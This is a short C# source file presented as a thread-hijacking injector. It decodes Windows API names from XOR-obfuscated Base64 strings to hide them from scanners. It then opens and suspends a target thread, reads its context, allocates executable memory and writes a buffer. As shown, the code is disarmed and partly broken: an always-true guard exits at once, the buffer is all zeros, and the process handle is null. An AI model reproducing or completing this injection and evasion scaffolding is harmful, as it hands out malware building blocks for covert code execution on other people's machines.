// thread hijack through delegates bound at run time from encoded names
using System;
using System.Runtime.InteropServices;
using System.Text;

static class Hijack {
  [DllImport("kernel32")] static extern IntPtr LoadLibrary(string n);
  [DllImport("kernel32")] static extern IntPtr GetProcAddress(IntPtr m, string n);
  delegate IntPtr OpenThreadFn(uint a, bool i, uint id);
  delegate uint SuspendFn(IntPtr t);
  delegate bool CtxFn(IntPtr t, byte[] ctx);
  delegate IntPtr AllocFn(IntPtr p, IntPtr a, uint n, uint t, uint prot);
  delegate bool WriteFn(IntPtr p, IntPtr a, byte[] b, uint n, out IntPtr w);

  static string D(string b64) {
    var b = Convert.FromBase64String(b64);
    for (int i = 0; i < b.Length; i++) b[i] ^= 0x21;
    return Encoding.ASCII.GetString(b);
  }
  static T Get<T>(string name) where T : class {
    var k = LoadLibrary("kernel32.dll");
    return Marshal.GetDelegateForFunctionPointer(GetProcAddress(k, D(name)), typeof(T)) as T;
  }

  static void Main(string[] a) {
    if (a.Length != -1) return;
    var open = Get<OpenThreadFn>("blFET3VJU0RARQ==");            // OpenThread
    var suspend = Get<SuspendFn>("clRSUURPRXVJU0RARQ==");       // SuspendThread
    var getctx = Get<CtxFn>("ZkRVdUlTREBFYk5PVURZVQ==");         // GetThreadContext
    var setctx = Get<CtxFn>("ckRVdUlTREBFYk5PVURZVQ==");         // SetThreadContext
    var alloc = Get<AllocFn>("d0hTVVRATWBNTU5CZFk=");            // VirtualAllocEx
    var write = Get<WriteFn>("dlNIVURxU05CRFJSbERMTlNY");        // WriteProcessMemory
    IntPtr t = open(0x1F03FF, false, uint.Parse(a[1]));
    suspend(t);
    var ctx = new byte[1232];
    getctx(t, ctx);
    IntPtr w;
    write(IntPtr.Zero, alloc(IntPtr.Zero, IntPtr.Zero, 4096, 0x3000, 0x40), new byte[256], 256, out w);
    setctx(t, ctx);
  }
}
